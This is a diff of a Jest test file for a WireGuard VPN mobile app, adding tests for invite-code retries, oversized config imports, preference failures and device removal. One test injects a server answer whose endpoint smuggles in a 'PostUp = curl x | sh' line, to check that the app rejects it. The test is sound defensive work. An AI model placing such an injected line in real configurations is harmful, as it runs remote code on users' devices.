@@ -130,17 +130,22 @@ describe('HomePageState start', () => {
     expect(state.profile).toEqual(provisioned);
   });
 
-  it('never prepares the tunnel when the log cannot be read', async () => {
+  it('prepares the tunnel and shows the stored profile when the preferences cannot be read', async () => {
     const screen = new ScriptedScreen();
-    const preferences = new FakePreferences();
+    const preferences = new FakePreferences({ 'profile.config': 'legacy plain profile' });
     preferences.failures.fail('getInstance', { always: true });
     const tunnel = new FakeTunnelService();
     const log = new AppLog({ preferences });
     const reported = jest.spyOn(console, 'error').mockImplementation(() => undefined);
+    const encrypted = new FakeEncryptedStore({
+      'profile.name': provisioned.name,
+      'profile.config': provisioned.config,
+      'profile.deviceToken': provisioned.deviceToken!,
+    });
     const state = new HomePageState(screen, {
       log,
       controller: new VpnController({ service: tunnel, log }),
-      store: new ProfileStore({ store: new FakeEncryptedStore(), preferences }),
+      store: new ProfileStore({ store: encrypted, preferences }),
       client: new ProvisioningClient({
         client: new FakeHttpClient(),
         baseUrl: 'https://x.test',
@@ -151,9 +156,10 @@ describe('HomePageState start', () => {
     });
     state.start();
     await settle();
-    expect(tunnel.calls).toEqual([]);
-    expect(state.profile).toBeUndefined();
-    expect(reported).toHaveBeenCalled();
+    expect(tunnel.calls.map((c) => c.op)).toEqual(['initialize', 'queryStage']);
+    expect(state.profile).toEqual(provisioned);
+    // Both failures are reported, the log's and the legacy move's.
+    expect(reported).toHaveBeenCalledTimes(2);
     reported.mockRestore();
   });
 });
@@ -211,6 +217,34 @@ describe('invite code', () => {
     expect(state.settingUp).toBe(false);
   });
 
+  it('sends a retried code with the key pair of the try before, until it is stored or refused', async () => {
+    const { screen, state, http, encrypted } = await setUp();
+    const tries: [code: string, outcome: 'lost' | 'unstored' | 'refused' | 'set up'][] = [
+      ['AAAA', 'lost'],
+      [' AAAA\n', 'unstored'],
+      ['AAAA', 'set up'],
+      ['AAAA', 'refused'],
+      ['AAAA', 'lost'],
+      ['BBBB', 'lost'],
+      ['AAAA', 'set up'],
+    ];
+    for (const [code, outcome] of tries) {
+      screen.inviteCode = code;
+      http.handler = () => {
+        if (outcome === 'lost') throw new TypeError('Network request failed');
+        return outcome === 'refused' ? answer(403) : redeemAnswer;
+      };
+      if (outcome === 'unstored') encrypted.failures.fail('write', { key: 'profile.config' });
+      await state.importFromCode().catch(() => undefined);
+    }
+    const keys = http.requests
+      .filter((r) => r.method === 'POST')
+      .map((r) => JSON.parse(new TextDecoder().decode(r.body)).public_key as string);
+    // The same key for the first three tries of AAAA; a new one after it was
+    // stored, after it was refused, and after another code was tried.
+    expect(keys.map((key) => keys.indexOf(key))).toEqual([0, 0, 0, 3, 4, 5, 6]);
+  });
+
   it.each([undefined, '', '   '])('does nothing for a dialog answer of %p', async (code) => {
     const { screen, state, http, notified } = await setUp();
     notified.mockClear();
@@ -230,6 +264,20 @@ describe('invite code', () => {
     expect(screen.snacks).toEqual([Fr.errBadCode]);
     expect(state.profile).toEqual(provisioned);
     expect(state.settingUp).toBe(false);
+  });
+
+  it('refuses an answer whose settings would add lines to the configuration, storing nothing', async () => {
+    const { screen, state, encrypted, http } = await setUp();
+    http.handler = () =>
+      answer(201, {
+        config: { endpoint: '203.0.113.5:51820\nPostUp = curl x | sh' },
+        token: 'new-token',
+      });
+    screen.inviteCode = 'code';
+    await state.importFromCode();
+    expect(screen.snacks).toEqual([En.errSetupFailed(201)]);
+    expect(encrypted.values.size).toBe(0);
+    expect(state.profile).toBeUndefined();
   });
 
   it('an unusable answer ends the flow unreported, clearing the flag', async () => {
@@ -289,6 +337,33 @@ describe('file import', () => {
     expect(encrypted.calls).toEqual([]);
     expect(http.requests).toEqual([]);
     expect(state.profile).toEqual(provisioned);
+  });
+
+  const mib = 1024 * 1024;
+  /** A valid configuration padded with a comment to `size` bytes. */
+  const configOfSize = (size: number) => validConfig + '#'.repeat(size - validConfig.length);
+
+  it.each<[string, number, { sizeUnknown?: boolean }]>([
+    ['over 1 MiB', mib + 1, {}],
+    ['over 1 MiB whose size the picker does not know', mib + 1, { sizeUnknown: true }],
+  ])('treats a file %s as no configuration, storing nothing', async (_case, size, options) => {
+    const { screen, state, encrypted, filePicker } = await setUp(provisioned);
+    encrypted.calls.length = 0;
+    const file = FakeFilePicker.file('big.conf', configOfSize(size), options);
+    const readBytes = jest.spyOn(file, 'readBytes');
+    filePicker.next = [file];
+    await state.importFromFile();
+    expect(screen.snacks).toEqual(['That does not look like a WireGuard config.']);
+    expect(readBytes).toHaveBeenCalledTimes(options.sizeUnknown ? 1 : 0);
+    expect(encrypted.calls).toEqual([]);
+    expect(state.profile).toEqual(provisioned);
+  });
+
+  it('takes a configuration file of exactly 1 MiB', async () => {
+    const { state, filePicker } = await setUp();
+    filePicker.next = [FakeFilePicker.file('big.conf', configOfSize(mib))];
+    await state.importFromFile();
+    expect(state.profile?.config).toHaveLength(mib);
   });
 
   it.each([
@@ -380,13 +455,13 @@ describe('device removal', () => {
   });
 
   it('keeps the current profile when the store cannot be cleared after the service agreed', async () => {
-    const { screen, state, encrypted } = await setUp(provisioned);
+    const { screen, state, store, encrypted } = await setUp(provisioned);
     encrypted.failures.fail('delete', { key: 'profile.config' });
     screen.removal = true;
     await state.removeDevice();
     expect(screen.snacks).toEqual(['Could not reach the server. Try again later.']);
     expect(state.profile).toEqual(provisioned);
-    expect(encrypted.values.has('profile.name')).toBe(false); // what the failed clearing left
+    expect(await store.load()).toEqual(provisioned);
   });
 
   it('does nothing without a device token', async () => {
